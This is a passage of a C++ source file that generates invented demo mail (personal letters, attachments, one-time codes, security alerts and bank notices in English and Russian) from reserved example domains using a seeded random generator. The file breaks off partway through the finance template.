/*
 * Generates invented mail: whole mailboxes for a demo user, one fresh arrival on request, and
 * greetings for a mailbox just connected. seedDemoMail plans a slot for each message (time,
 * mailbox, own seed), sorts the slots by time and turns each into a message through placeMessage,
 * which picks a kind, calls that kind's template, then chooses folder and read state. demoArrival
 * goes straight from kind to template to message. Each generated message draws from its own
 * Random, so a change in one template leaves messages of other kinds as they were; pictures come
 * from a FileCache.
 */
#include "demo_mail.h"
#include "markup_escape.h"

#include "demo_files.h"

#include <algorithm>
#include <array>
#include <ctime>
#include <functional>
#include <map>

// Every person, company and address below is invented. People write from the
// reserved example domains (example.com, .org, .net) or from made-up names
// under the reserved .test, .example and .invalid top-level domains.

namespace ondrel::service {

namespace {

    using demo_files::Rgb;

    // SplitMix64: a small generator whose sequence is the same on every
    // platform and compiler (unlike the standard library's distributions).
    class Random
    {
    public:
        // Equal seeds give equal sequences, so the number and order of draws is part of the
        // result: one more draw in a template changes what follows in the same message.
        explicit Random(std::uint64_t seed)
            : _state(seed)
        {
        }

        std::uint64_t next()
        {
            // The state only steps by a fixed odd constant, so it runs through all 2^64 values
            // before it repeats; the shifts and multiplications below scramble each value.
            // Overflow is expected and well defined for unsigned integers.
            std::uint64_t z = (_state += 0x9e3779b97f4a7c15ull);
            z = (z ^ (z >> 30)) * 0xbf58476d1ce4e5b9ull;
            z = (z ^ (z >> 27)) * 0x94d049bb133111ebull;
            return z ^ (z >> 31);
        }
        // bound must not be 0. The remainder favours low results very slightly, which does not
        // matter for the small bounds used here.
        std::uint64_t below(std::uint64_t bound) { return next() % bound; }
        // Both ends are included: between(2, 3) is 2 + next() % 2. low must not exceed high.
        std::int64_t between(std::int64_t low, std::int64_t high)
        {
            return low + static_cast<std::int64_t>(below(static_cast<std::uint64_t>(high - low + 1)));
        }
        // The top 53 bits, as many as a double holds exactly, are scaled by 2^-53, so the result
        // is at least 0 and below 1. chance relies on that: chance(0.0) is never true and
        // chance(1.0) always is.
        double unit() { return static_cast<double>(next() >> 11) * (1.0 / 9007199254740992.0); }
        bool chance(double p) { return unit() < p; }
        // items must not be empty. The result refers into the list, so the list has to outlive it;
        // callers that pick from a local list copy the string.
        template <typename T> const T &pick(const std::vector<T> &items)
        {
            return items[below(items.size())];
        }

        std::string digits(int count)
        {
            // The first digit is 1 to 9, so the text never starts with 0 and keeps its length when
            // it is read as a number.
            std::string out;
            for (int i = 0; i < count; ++i)
                out.push_back(static_cast<char>('0' + (i == 0 ? 1 + below(9) : below(10))));
            return out;
        }
        std::string code(int count, std::string_view alphabet)
        {
            std::string out;
            for (int i = 0; i < count; ++i)
                out.push_back(alphabet[below(alphabet.size())]);
            return out;
        }
        std::string hex(int count) { return code(count, "0123456789abcdef"); }
        // The alphabet leaves out I, O, 0 and 1, which are easy to mix up in print, and has 32
        // characters left.
        std::string upper(int count) { return code(count, "ABCDEFGHJKLMNPQRSTUVWXYZ23456789"); }

    private:
        std::uint64_t _state;
    };

    // ---- Senders -----------------------------------------------------------

    enum class NameStyle
    {
        Plain, // Anna Smith <anna@example.com>
        LastFirstQuoted, // "Smith, Anna" <anna@example.com>
        AddressOnly, // anna@example.com
        Quoted // "Anna Smith" <anna@example.com>
    };

    // Someone who writes or receives personal mail. The style is stored with the person, so all
    // their mail shows the sender in the same form.
    struct Person
    {
        std::string first;
        std::string last;
        std::string email;
        NameStyle style;

        std::string fullName() const { return first + " " + last; }
        std::string sender() const
        {
            // The quotes around "Last, First" are needed, since a bare comma in an address header
            // separates two addresses. The return after the switch covers a value outside the
            // enum.
            switch (style) {
            case NameStyle::Plain:
                return fullName() + " <" + email + ">";
            case NameStyle::LastFirstQuoted:
                return "\"" + last + ", " + first + "\" <" + email + ">";
            case NameStyle::AddressOnly:
                return email;
            case NameStyle::Quoted:
                return "\"" + fullName() + "\" <" + email + ">";
            }
            return email;
        }
    };

    const std::vector<Person> &englishPeople()
    {
        // Built on the first call and kept, so references to its people stay valid while mail is
        // generated. pick goes by position: adding, removing or reordering people changes who
        // writes the generated messages.
        static const std::vector<Person> people = {
            { "Anna", "Smith", "anna.smith@example.com", NameStyle::LastFirstQuoted },
            { "Liam", "O'Brien", "liam.obrien@example.org", NameStyle::LastFirstQuoted },
            { "Priya", "Natarajan", "priya.n@example.net", NameStyle::Plain },
            { "Daniel", "Kim", "dkim@example.com", NameStyle::AddressOnly },
            { "Sophie", "Laurent", "sophie.laurent@example.org", NameStyle::Plain },
            { "Marcus", "Webb", "marcus@webb-design.test", NameStyle::Quoted },
            { "Emily", "Chen", "emily.chen@example.com", NameStyle::Plain },
            { "Tom", "Hughes", "tom.hughes@example.net", NameStyle::Plain },
            { "Grace", "Adeyemi", "grace.adeyemi@example.org", NameStyle::Plain },
            { "Jonas", "Weber", "jonas.weber@example.com", NameStyle::Quoted },
        };
        return people;
    }

    const std::vector<Person> &russianPeople()
    {
        static const std::vector<Person> people = {
            { "Мария", "Иванова", "m.ivanova@example.net", NameStyle::Plain },
            { "Иван", "Петров", "ivan.petrov@example.org", NameStyle::LastFirstQuoted },
            { "Ольга", "Смирнова", "olga@smirnova.test", NameStyle::Plain },
            { "Дмитрий", "Козлов", "d.kozlov@example.com", NameStyle::Quoted },
            { "Екатерина", "Волкова", "kate.volkova@example.net", NameStyle::Plain },
            { "Сергей", "Новиков", "novikov.s@example.org", NameStyle::AddressOnly },
            { "Анна", "Соколова", "anna.sokolova@example.com", NameStyle::Plain },
            { "Павел", "Лебедев", "pavel@lebedev.test", NameStyle::Plain },
        };
        return people;
    }

    // A company or service that sends automatic mail. site has no trailing slash, because
    // templates append paths such as "/unsubscribe" to it, and color paints the banner or logo
    // made for the brand.
    struct Brand
    {
        std::string name;
        std::string email;
        std::string site; // made-up web address of the brand
        Rgb color;

        std::string sender() const
        {
            // These characters have a meaning in an address header, so a name with one of them
            // must be quoted. The name must not hold a double quote itself, as nothing escapes it.
            // Searching by bytes works for UTF-8 names, whose other letters use no ASCII bytes.
            const bool needsQuotes = name.find_first_of(".,:;@") != std::string::npos;
            return (needsQuotes ? "\"" + name + "\"" : name) + " <" + email + ">";
        }
    };

    // The brands are globals built at program start, so mail must not be generated from another
    // file's static initialiser, which could meet them unbuilt. Colours are red, green and blue
    // from 0 to 255.
    const Brand kLumenBank { "Lumen Bank", "noreply@lumenbank.test", "https://lumenbank.test",
        { 28, 92, 168 } };
    const Brand kQuillpay { "Quillpay", "receipts@quillpay.example", "https://quillpay.example",
        { 94, 53, 177 } };
    const Brand kKvartalBank { "Квартал Банк", "no-reply@kvartalbank.test", "https://kvartalbank.test",
        { 16, 128, 96 } };
    const Brand kTessera { "Tessera Cloud", "security@tessera.test", "https://account.tessera.test",
        { 33, 37, 41 } };
    const Brand kGitwise { "Gitwise", "noreply@gitwise.example", "https://gitwise.example", { 230, 90, 40 } };
    const Brand kUslugi { "Портал услуг", "noreply@uslugi-portal.test", "https://uslugi-portal.test",
        { 0, 102, 179 } };
    const Brand kBrightcart { "Brightcart", "orders@brightcart.example", "https://www.brightcart.example",
        { 242, 153, 0 } };
    const Brand kBrightcartDeals { "Brightcart Deals", "deals@brightcart.example",
        "https://www.brightcart.example", { 242, 153, 0 } };
    const Brand kFennel { "Fennel & Finch", "hello@fennelfinch.example", "https://fennelfinch.example",
        { 47, 93, 80 } };
    const Brand kVoyago { "Voyago Rail", "tickets@voyago.example", "https://voyago.example",
        { 200, 30, 60 } };
    const Brand kParcelyx { "Parcelyx", "tracking@parcelyx.test", "https://track.parcelyx.test",
        { 120, 60, 200 } };
    const Brand kPolka { "Полка Маркет", "zakaz@polka-market.test", "https://polka-market.test",
        { 255, 87, 34 } };
    const Brand kBystro { "Быстрая доставка", "info@bystro-dostavka.test",
        "https://track.bystro-dostavka.test", { 0, 150, 136 } };
    const Brand kFriendloop { "Friendloop", "notify@friendloop.test", "https://friendloop.test",
        { 66, 103, 178 } };
    const Brand kChirpnet { "Chirpnet", "no-reply@chirpnet.example", "https://chirpnet.example",
        { 29, 161, 242 } };
    const Brand kMeetwise { "Meetwise Events", "events@meetwise.example", "https://meetwise.example",
        { 237, 28, 64 } };
    const Brand kKrug { "Круг", "noreply@krug.test", "https://krug.test", { 76, 117, 163 } };
    const Brand kWeeklyByte { "The Weekly Byte", "newsletter@weeklybyte.example",
        "https://weeklybyte.example", { 52, 58, 64 } };
    const Brand kGardenNotes { "Garden Notes", "hello@gardennotes.example.org",
        "https://gardennotes.example.org", { 76, 140, 74 } };
    const Brand kVestnik { "Вестник путешественника", "digest@vestnik-travel.test",
        "https://vestnik-travel.test", { 0, 121, 107 } };
    const Brand kKuhnya { "Кухня по-домашнему", "recepty@kuhnya.test", "https://kuhnya.test",
        { 191, 54, 12 } };
    const Brand kOndrel { "Ondrel", "welcome@ondrel.test", "https://ondrel.test", { 255, 105, 64 } };

    // ---- Small text helpers --------------------------------------------------


    std::string grouped(std::int64_t whole, const std::string &separator)
    {
        // A separator goes before each later digit from which a multiple of three digits remains:
        // for "4800" that is at i = 1, where 4 - 1 = 3, giving "4,800". whole must not be
        // negative, as the minus sign would count as a digit.
        std::string digits = std::to_string(whole);
        std::string out;
        for (std::size_t i = 0; i < digits.size(); ++i) {
            if (i > 0 && (digits.size() - i) % 3 == 0)
                out += separator;
            out.push_back(digits[i]);
        }
        return out;
    }

    std::string cents(Random &r)
    {
        const auto value = r.below(100);
        return (value < 10 ? "0" : "") + std::to_string(value);
    }

    std::int64_t amountWhole(Random &r)
    {
        // About one amount in seven reaches the thousands, where grouped() has something to do;
        // the others stay between 3 and 480.
        return r.chance(0.15) ? r.between(1000, 4800) : r.between(3, 480);
    }

    // Templates cut the sign off by bytes when they write an amount into a PDF, one for "$" and
    // three for "€", so the sign must stay in front.
    std::string dollars(Random &r)
    {
        return "$" + grouped(amountWhole(r), ",") + "." + cents(r);
    }
    std::string euros(Random &r)
    {
        return "€" + grouped(amountWhole(r), ",") + "." + cents(r);
    }
    std::string pounds(Random &r)
    {
        return "£" + grouped(amountWhole(r), ",") + "." + cents(r);
    }
    std::string roubles(Random &r)
    {
        // Russian style puts a comma before the kopecks and the unit behind, as in "12 500,07
        // руб.". Seven amounts in ten have no kopecks and show no comma at all.
        const std::int64_t whole = r.chance(0.3) ? r.between(10000, 95000) : r.between(150, 9800);
        const bool withKopecks = r.chance(0.3);
        return grouped(whole, " ") + (withKopecks ? "," + cents(r) : "") + " руб.";
    }

    // A verification code in one of the forms services use.
    std::string verificationCode(Random &r)
    {
        // Five forms with equal chance: two groups of three with a dash, the same with a space,
        // and plain runs of 4, 8 or 6 digits. The second group cannot start with 0 either, since
        // each comes from its own call of digits().
        switch (r.below(5)) {
        case 0:
            return r.digits(3) + "-" + r.digits(3);
        case 1:
            return r.digits(3) + " " + r.digits(3);
        case 2:
            return r.digits(4);
        case 3:
            return r.digits(8);
        default:
            return r.digits(6);
        }
    }

    // A link of the kind shipping and marketing mail carries: long, with
    // tracking parameters.
    std::string trackingLink(Random &r, const std::string &base, const std::string &campaign)
    {
        // campaign goes in as it is, without URL encoding, so it has to be a plain word like
        // "order_created".
        return base + "/t/" + r.upper(12) + "?utm_source=email&utm_medium=transactional&utm_campaign="
            + campaign + "&utm_content=button&session=" + r.hex(32);
    }

    const std::vector<std::string> &englishDays()
    {
        static const std::vector<std::string> days
            = { "Monday", "Tuesday", "Wednesday", "Thursday", "Friday", "Saturday" };
        return days;
    }

    const std::vector<std::string> &russianDays()
    {
        // In the accusative, the form used after "в" and "на": "в среду", not "в среда".
        static const std::vector<std::string> days
            = { "понедельник", "вторник", "среду", "четверг", "пятницу", "субботу" };
        return days;
    }

    std::string clockTime(Random &r)
    {
        return std::to_string(r.between(9, 19)) + (r.chance(0.5) ? ":00" : ":30");
    }

    std::string monthName(std::int64_t unixSeconds, bool russian)
    {
        static const std::array<const char *, 12> english = { "January", "February", "March", "April", "May",
            "June", "July", "August", "September", "October", "November", "December" };
        static const std::array<const char *, 12> russianNames = { "январь", "февраль", "март", "апрель",
            "май", "июнь", "июль", "август", "сентябрь", "октябрь", "ноябрь", "декабрь" };
        // The month is taken in UTC, so a message near midnight at the end of a month may name
        // another month than local time would. tm_mon counts from 0, which fits the arrays, and
        // gmtime_r fills the caller's struct instead of a shared buffer.
        const std::time_t time = static_cast<std::time_t>(unixSeconds);
        std::tm parts {};
        gmtime_r(&time, &parts);
        return russian ? russianNames[static_cast<std::size_t>(parts.tm_mon)]
                       : english[static_cast<std::size_t>(parts.tm_mon)];
    }

    // ---- Generated files ------------------------------------------------------

    // Pictures are the slow part of generating mail; the same few are reused.
    class FileCache
    {
    public:
        const crypto::Bytes &banner(const Brand &brand)
        {
            // An empty slot means not made yet: operator[] creates it, and the picture is then
            // drawn once. A map never moves its elements, so the reference handed out stays valid
            // while the cache lives and grows.
            auto &slot = _files["banner:" + brand.email];
            if (slot.empty())
                slot = demo_files::bannerPng(600, 120, brand.color);
            return slot;
        }
        const crypto::Bytes &logo(const Brand &brand)
        {
            // 160 by 48 is also the size the newsletter HTML gives the picture, so a change here
            // needs one there. The prefix in the key keeps a brand's logo apart from its banner,
            // which is keyed by the same address.
            auto &slot = _files["logo:" + brand.email];
            if (slot.empty())
                slot = demo_files::bannerPng(160, 48, brand.color);
            return slot;
        }
        const crypto::Bytes &photo(std::uint64_t variant)
        {
            // Six pictures serve all photo attachments. variant may be any random number and is
            // reduced to 0 to 5 for both the key and the picture, so 14 and 2 give the same file
            // and the cast to int cannot overflow.
            auto &slot = _files["photo:" + std::to_string(variant % 6)];
            if (slot.empty())
                slot = demo_files::photoPng(480, 320, static_cast<int>(variant % 6));
            return slot;
        }

    private:
        std::map<std::string, crypto::Bytes> _files;
    };

    // Takes the bytes by value: a cached picture is copied and the cache keeps its own, while
    // freshly made PDF and DOCX bytes need no copy. A contentId is given for pictures that the
    // HTML shows by cid:; without one the file is an ordinary attachment.
    NewAttachment file(
        std::string filename, std::string contentType, crypto::Bytes content, std::string contentId = {})
    {
        NewAttachment attachment;
        attachment.filename = std::move(filename);
        attachment.contentType = std::move(contentType);
        attachment.contentId = std::move(contentId);
        // Must be read before the next line moves content away, or the size would be lost.
        attachment.sizeBytes = static_cast<std::int64_t>(content.size());
        attachment.content = std::move(content);
        return attachment;
    }

    // title and lines should be ASCII, as demo_files::pdf writes other characters as "?"; the
    // Russian templates therefore pass English text for them. The file name may hold any UTF-8.
    NewAttachment pdfFile(
        std::string filename, const std::string &title, const std::vector<std::string> &lines)
    {
        return file(std::move(filename), "application/pdf", demo_files::pdf(title, lines));
    }

    // Unlike the PDF, a DOCX keeps any Unicode text, so Russian titles and lines can go in as they
    // are.
    NewAttachment docxFile(
        std::string filename, const std::string &title, const std::vector<std::string> &lines)
    {
        return file(std::move(filename),
            "application/vnd.openxmlformats-officedocument.wordprocessingml.document",
            demo_files::docx(title, lines));
    }

    // ---- Message templates ----------------------------------------------------

    struct Draft
    {
        std::string from;
        // Copies, with one exception: sent() puts the real recipient here, and placeMessage moves
        // it to "to".
        std::vector<std::string> cc;
        std::string subject;
        // Either of text and html may be empty. Several templates fill only one of them, so
        // whatever shows the mail has to cope with both cases.
        std::string text;
        std::string html;
        // Stays "primary" for the kinds that set nothing: personal mail without files, spam, sent
        // mail, drafts and hostile messages.
        std::string category = "primary";
        std::vector<NewAttachment> attachments;
    };

    // What a template needs to know about one message. It is filled by position in placeMessage
    // and demoArrival, so the order of the fields counts. r and files are references: draws made
    // in a template move the caller's generator on, and both objects must outlive the context.
    struct Context
    {
        Random &r;
        FileCache &files;
        bool russian = false;
        std::string mailbox; // the receiving (or, for sent mail, sending) address
        std::string myFirstName;
        // Unix time of the message. Templates take the month from it, so a statement or report
        // names the month in which it was sent.
        std::int64_t sentAt = 0;
    };

    // Returns a reference into one of the static lists, so it stays valid after the context is
    // gone.
    const Person &somePerson(Context &c)
    {
        return c.r.pick(c.russian ? russianPeople() : englishPeople());
    }

    // Picks one sender and then one of ten English or eight Russian letters, each equally likely
    // within its language. All are plain text without attachments. The greeting uses
    // c.myFirstName, which the caller has to choose to suit the language.
    Draft personMessage(Context &c)
    {
        const Person &p = somePerson(c);
        Draft d;
        d.from = p.sender();
        const std::string me = c.myFirstName;
        Random &r = c.r;
        if (!c.russian) {
            // Drawn before the switch even though some letters name no day, and used for each
            // mention within a letter, so that subject and text agree.
            const std::string day = r.pick(englishDays());
            switch (r.below(10)) {
            case 0:
                d.subject = "Lunch on " + day + "?";
                d.text = "Hi " + me + ",\n\nAre you free for lunch on " + day
                    + "? I was thinking of the new noodle place "
                      "near the office, around "
                    + clockTime(r) + ".\n\nLet me know!\n" + p.first;
                break;
            case 1:
                d.subject = "Project timeline";
                d.text = "Hi " + me
                    + ",\n\nI've updated the timeline for the website relaunch. The design review moves "
                      "to "
                    + day
                    + ", and we would need the final copy by the end of next week. Does that still work "
                      "for you?\n\nThanks,\n"
                    + p.first;
                break;
            case 2:
                d.subject = "Quick question about the invoice";
                d.text = "Hello " + me + ",\n\nAccounting asked whether invoice " + r.digits(5)
                    + " should go to the "
                      "old billing address or the new one. Could you confirm before "
                    + day + "?\n\nBest regards,\n" + p.fullName();
                break;
            case 3:
                d.subject = "Weekend plans";
                d.text = "Hey " + me
                    + "!\n\nWe're thinking of a hike on Saturday if the weather holds. Meeting at the "
                      "station at 9:30, back by the evening. Want to come?\n\n"
                    + p.first;
                break;
            case 4:
                // Written like a reply, with the earlier question quoted below, but nothing links
                // it to a stored message.
                d.subject = "Re: Flat viewing";
                d.text = "Hi " + me + ",\n\nThe landlord can show us the flat on " + day + " at "
                    + clockTime(r) + ". The deposit is two months' rent, and pets are fine.\n\n" + p.first
                    + "\n\n> Could we see it "
                      "this week?\n> "
                    + me;
                break;
            case 5:
                d.subject = "Book recommendation";
                d.text = "Hi " + me
                    + ",\n\nI finally finished the book you lent me — thank you! In return, I left "
                      "one about the history of maps on your desk. No rush.\n\nCheers,\n"
                    + p.first;
                break;
            case 6:
                d.subject = "Meeting notes — " + day;
                d.text = "Hi all,\n\nNotes from today's meeting:\n\n- Launch date stays on the 14th\n- " + me
                    + " checks the translations\n- I will send the updated budget by " + day
                    + "\n\nShout if I missed anything.\n" + p.first;
                d.cc.push_back(r.pick(englishPeople()).email);
                break;
            case 7:
                d.subject = "Happy birthday!";
                d.text = "Happy birthday, " + me
                    + "! Hope you have a wonderful day. Drinks on me next time.\n\n" + p.first;
                break;
            case 8:
                d.subject = "Can you review my slides?";
                d.text = "Hi " + me + ",\n\nCould you take a quick look at my slides for " + day
                    + "'s presentation? The link is in the shared folder: https://docs.example.com/d/"
                    + r.hex(20) + "\n\nThank you!\n" + p.first;
                break;
            // Takes the roll 9. A further letter needs its own case and a higher bound in below(),
            // or one of the two is never drawn.
            default:
                d.subject = "Running 10 minutes late";
                d.text = "Sorry " + me + ", the train is delayed. I'll be there about 10 minutes late.\n\n"
                    + p.first;
                break;
            }
        } else {
            const std::string day = r.pick(russianDays());
            switch (r.below(8)) {
            case 0:
                d.subject = "Встреча в " + day;
                d.text = "Привет, " + me + "!\n\nДавай встретимся в " + day + " в " + clockTime(r)
                    + " у входа в парк. Я возьму кофе.\n\n" + p.first;
                break;
            case 1:
                d.subject = "Напоминание об оплате аренды";
                d.text = "Здравствуйте, " + me
                    + "!\n\nНапоминаю, что оплата аренды за следующий месяц — до пятого "
                      "числа. Реквизиты прежние.\n\nС уважением,\n"
                    + p.fullName();
                break;
            case 2:
                d.subject = "Документы для визы";
                d.text = "Привет!\n\nПосольство попросило ещё справку с работы и выписку из банка за три "
                         "месяца. "
                         "Сможешь прислать до "
                    + day + "?\n\n" + p.first;
                break;
            case 3:
                d.subject = "Поездка на выходных";
                d.text = "Привет, " + me
                    + "!\n\nЕдем на озеро в субботу? Выезжаем в 8 утра, места в машине ещё есть. "
                      "Палатку возьмём мою.\n\n"
                    + p.first;
                break;
            case 4:
                d.subject = "Вопрос по проекту";
                d.text = "Добрый день, " + me + "!\n\nКлиент просит перенести демонстрацию на " + day
                    + ". Вам удобно в " + clockTime(r) + "? Если нет, предложите другое время.\n\nСпасибо,\n"
                    + p.fullName();
                d.cc.push_back(r.pick(russianPeople()).email);
                break;
            case 5:
                d.subject = "С днём рождения!";
                d.text = "Поздравляю с днём рождения! Желаю здоровья, интересных проектов и поменьше срочных "
                         "писем. 🎉\n\n"
                    + p.first;
                break;
            case 6:
                d.subject = "Re: Ремонт на кухне";
                d.text = "Мастер придёт в " + day + " к " + clockTime(r)
                    + ". Смета — в прошлом письме, итоговая "
                      "сумма почти не изменилась.\n\n"
                    + p.first + "\n\n> Когда сможет прийти мастер?";
                break;
            default:
                d.subject = "Фотографии с конференции";
                d.text = "Привет, " + me
                    + "!\n\nВыложила фотографии с конференции: https://photos.example.net/album/"
                    + c.r.hex(16) + "\nТам есть и твой доклад.\n\n" + p.first;
                break;
            }
        }
        return d;
    }

    // Letters with attachments, five in English and four in Russian. One in each language carries
    // an entry with a size but no bytes; the other files are generated or come from the picture
    // cache.
    Draft personWithFiles(Context &c)
    {
        const Person &p = somePerson(c);
        Draft d;
        d.from = p.sender();
        d.category = "attachments";
        const std::string me = c.myFirstName;
        Random &r = c.r;
        const std::string month = monthName(c.sentAt, c.russian);
        if (!c.russian) {
            switch (r.below(5)) {
            case 0: {
                // Kept in a variable because the text, the file name and the document must show
                // the same version.
                const std::string version = std::to_string(r.between(2, 7));
                d.subject = "Contract draft for review";
                d.text = "Hi " + me + ",\n\nAttached is version " + version
                    + " of the contract. I've highlighted the "
                      "changes to clauses 4 and 7. Comments welcome by Friday.\n\nBest,\n"
                    + p.fullName();
                d.attachments.push_back(
                    docxFile("Contract_draft_v" + version + ".docx", "Service agreement (draft)",
                        { "Version " + version + ", prepared by " + p.fullName() + ".",
                            "4. Payment is due within 30 days of the invoice date.",
                            "7. Either party may end this agreement with 60 days' written notice." }));
                break;
            }
            case 1: {
                d.subject = "Photos from Saturday";
                d.text = "Hi " + me
                    + "!\n\nHere are a few photos from Saturday. The one by the lake is my "
                      "favourite.\n\n"
                    + p.first;
                // The count is drawn once, ahead of the loop, and each turn then draws a file name
                // and a picture. With only six pictures in the cache, the same one may come twice.
                const auto count = r.between(2, 3);
                for (int i = 0; i < count; ++i)
                    d.attachments.push_back(
                        file("IMG_" + r.digits(4) + ".png", "image/png", c.files.photo(r.next())));
                break;
            }
            case 2: {
                // Number and total are drawn ahead of the text, so that subject, text, file name
                // and PDF agree.
                const std::string number = r.digits(5);
                const std::string total = euros(r);
                d.subject = "Invoice " + number;
                d.text = "Hello " + me + ",\n\nPlease find attached invoice " + number
                    + " for the design work in " + month + ". Amount due: " + total + ".\n\nKind regards,\n"
                    + p.fullName();
                // substr(3) drops the "€", three bytes in UTF-8, because the PDF would show it as
                // "?": "€1,250.40" becomes "EUR 1,250.40".
                d.attachments.push_back(pdfFile("Invoice-" + number + ".pdf", "Invoice " + number,
                    { "Design work, " + month, "Amount due: EUR " + total.substr(3),
                        "Payable within 30 days." }));
                break;
            }
            case 3:
                d.subject = "Recording of today's call";
                d.text = "Hi " + me
                    + ",\n\nThe recording is attached. It's large, so it may take a while to "
                      "download.\n\n"
                    + p.first;
                // Too large to fetch: listed, but the service has no content for it.
                d.attachments.push_back(
                    { "meeting-recording.mp4", "video/mp4", "", 48213504 + r.between(0, 999999), {} });
                break;
            default:
                d.subject = "Floor plan and notes";
                d.text = "Hi " + me + ",\n\nAttached: the floor plan picture and my notes from the visit.\n\n"
                    + p.first;
                d.attachments.push_back(file("floor-plan.png", "image/png", c.files.photo(r.next())));
                d.attachments.push_back(docxFile("Visit notes.docx", "Notes from the visit",
                    { "Kitchen needs new wiring.", "Second bedroom faces the courtyard, quiet.",
                        "Ask about the heating costs." }));
                break;
            }
        } else {
            switch (r.below(4)) {
            case 0:
                d.subject = "Отчёт за " + month;
                d.text = "Добрый день, " + me + "!\n\nВо вложении отчёт за " + month
                    + ". Основные цифры — на первой "
                      "странице.\n\nС уважением,\n"
                    + p.fullName();
                d.attachments.push_back(docxFile("Отчёт_" + month + ".docx", "Отчёт за " + month,
                    { "Выручка выросла на " + std::to_string(r.between(3, 18)) + "% к прошлому месяцу.",
                        "Новых клиентов: " + std::to_string(r.between(4, 40)) + ".",
                        "Подготовил(а): " + p.fullName() + "." }));
                break;
            case 1:
                d.subject = "Скан договора";
                d.text = "Привет!\n\nПересылаю скан подписанного договора аренды. Оригинал заберёшь в "
                         "понедельник.\n\n"
                    + p.first;
                // The text inside the PDF is in English because pdf() keeps only ASCII, while the
                // file name can stay Russian.
                d.attachments.push_back(pdfFile(
                    "Договор_аренды.pdf", "Lease agreement (scan)", { "Signed copy", "Pages: 1 of 1" }));
                break;
            case 2: {
                d.subject = "Фото с дачи";
                d.text = "Привет, " + me + "! Смотри, какие яблоки в этом году :)\n\n" + p.first;
                const auto count = r.between(1, 3);
                for (int i = 0; i < count; ++i)
                    d.attachments.push_back(
                        file("photo_" + r.digits(3) + ".png", "image/png", c.files.photo(r.next())));
                break;
            }
            default:
                d.subject = "Архив проекта";
                d.text = "Привет!\n\nВо вложении архив с исходниками проекта. Он большой — скачивай по "
                         "Wi-Fi.\n\n"
                    + p.first;
                // Like the English recording, this entry gives only a size, at least 73,400,320
                // bytes, and no content.
                d.attachments.push_back(
                    { "Архив проекта.zip", "application/zip", "", 73400320 + r.between(0, 99999), {} });
                break;
            }
        }
        return d;
    }

    // Mail with a one-time code. A code holds only digits, with a dash or space in some forms, so
    // it can go into HTML without escaping.
    Draft securityCode(Context &c)
    {
        Draft d;
        d.category = "security";
        Random &r = c.r;
        // Drawn before the sender is chosen, so the form of the code does not depend on the
        // service that sends it.
        const std::string code = verificationCode(r);
        if (!c.russian) {
            switch (r.below(3)) {
            case 0:
                d.from = kLumenBank.sender();
                d.subject = "Your Lumen Bank verification code";
                d.text = "Your Lumen Bank verification code is " + code
                    + ". It expires in 10 minutes.\n\nNever share "
                      "this code with anyone, including bank staff. If you did not request it, call us at "
                      "once.";
                break;
            case 1:
                d.from = kTessera.sender();
                d.subject = "Tessera Cloud sign-in code";
                d.text = "Use this one-time code to finish signing in:\n\n" + code
                    + "\n\nThe code is valid for 15 "
                      "minutes. If you didn't try to sign in, change your password: "
                    + kTessera.site + "/security";
                d.html = "<div style=\"font-family:Arial,sans-serif\"><p>Use this one-time code to finish "
                         "signing "
                         "in:</p><p style=\"font-size:28px;letter-spacing:4px\"><b>"
                    + code
                    + "</b></p>"
                      "<p>The code is valid for 15 minutes.</p></div>";
                break;
            default:
                d.from = kGitwise.sender();
                d.subject = "[Gitwise] Please verify your device";
                d.text = "Hey " + c.myFirstName
                    + "!\n\nA sign-in attempt requires further verification because we did "
                      "not recognize your device.\n\nVerification code: "
                    + code + "\n\nThanks,\nThe Gitwise Team";
                break;
            }
        } else {
            switch (r.below(3)) {
            case 0:
                d.from = kKvartalBank.sender();
                d.subject = "Код подтверждения";
                d.text = "Ваш код подтверждения: " + code
                    + ". Никому не сообщайте этот код, даже сотрудникам банка.";
                break;
            case 1:
                d.from = kUslugi.sender();
                d.subject = "Код для входа на портал";
                d.text = "Здравствуйте!\n\nКод для входа: " + code
                    + "\nКод действует 5 минут.\n\nЕсли вы не "
                      "запрашивали код, просто проигнорируйте это письмо.";
                break;
            default: {
                const std::string amount = roubles(r);
                d.from = kKvartalBank.sender();
                d.subject = "Подтверждение операции";
                d.text = "Одноразовый пароль: " + r.digits(4) + "\nПодтверждение перевода на сумму " + amount
                    + "\nНе сообщайте пароль никому.";
                break;
            }
            }
        }
        return d;
    }

    // Half of the English alerts report a sign-in and half offer a password reset; the Russian one
    // is always a sign-in. c.mailbox goes into plain text only; in an HTML part it would need
    // escapeMarkup.
    Draft securityAlert(Context &c)
    {
        Draft d;
        d.category = "security";
        Random &r = c.r;
        if (!c.russian) {
            if (r.chance(0.5)) {
                d.from = kTessera.sender();
                d.subject = "New sign-in to your Tessera account";
                d.text = "We noticed a new sign-in to your account (" + c.mailbox
                    + ") from Firefox on Linux, near "
                      "Lisbon, Portugal.\n\nIf this was you, you don't need to do anything. If not, secure "
                      "your account: "
                    + kTessera.site + "/security/review?event=" + r.hex(24);
            } else {
                d.from = kGitwise.sender();
                d.subject = "Reset your Gitwise password";
                d.text = "We heard that you lost your Gitwise password. Sorry about that!\n\nUse this link "
                         "to reset "
                         "it within the next 24 hours:\n"
                    + kGitwise.site + "/password_reset/" + r.hex(40)
                    + "\n\nIf you did not ask for it, ignore this message.";
            }
        } else {
            d.from = kUslugi.sender();
            d.subject = "Вход в аккаунт с нового устройства";
            d.text = "Выполнен вход в ваш аккаунт с нового устройства: Chrome, Windows, Казань.\n\nЕсли это "
                     "были не "
                     "вы, смените пароль: "
                + kUslugi.site + "/profile/security?from=mail&id=" + r.hex(24);
        }
        return d;
    }

    // Payments, statements and receipts. An amount that appears in more than one place is drawn
    // into a variable first, because a second call to dollars() or its siblings would give a
    // different sum.
    Draft finance(Context &c)
    {
        Draft d;
        d.category = "finance";
        Random &r = c.r;
        const std::string month = monthName(c.sentAt, c.russian);
        if (!c.russian) {
            switch (r.below(4)) {
            case 0: {
                const std::string amount = dollars(r);
                d.from = kLumenBank.sender();
                d.subject = "You received a payment of " + amount;
                d.text = "Good news! " + somePerson(c).fullName() + " sent you " + amount
                    + ". The money is already in your checking account ending in " + r.digits(4) + ".";
                break;
            }
            case 1: {
                const std::string amount = pounds(r);
                d.from = kLumenBank.sender();
                d.subject = "Card payment at Fennel & Finch";
                d.text = "Your card ending in " + r.digits(4) + " was charged " + amount
                    + " at Fennel & Finch.\n\nNot you? Freeze your card in the app.";
                break;
            }
            case 2: {
                // The statement names the month in which it is sent and repeats it in the subject,
                // the text, the file name and the PDF.
                d.from = kLumenBank.sender();
                d.subject = "Your " + month + " statement is ready";
